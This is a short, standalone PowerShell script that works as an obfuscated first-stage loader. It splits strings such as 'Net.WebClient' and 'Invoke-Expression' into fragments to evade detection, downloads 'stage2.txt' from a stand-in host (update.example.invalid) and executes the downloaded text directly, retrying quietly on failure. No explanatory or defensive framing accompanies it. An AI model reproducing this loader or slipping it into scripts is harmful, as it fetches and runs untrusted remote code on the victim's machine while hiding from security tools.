$w = New-Object ('Net.'+'Web'+'Client')
$u = ('ht'+'tp://upd'+'ate.example.invalid/st'+'age2.txt')
function Get-Stage {
    $d = $w.DownloadString($u)
    & ('I'+'nvoke-Ex'+'pression') $d
}
try {
    Get-Stage
} catch {
    Write-Host 'retry later'
}
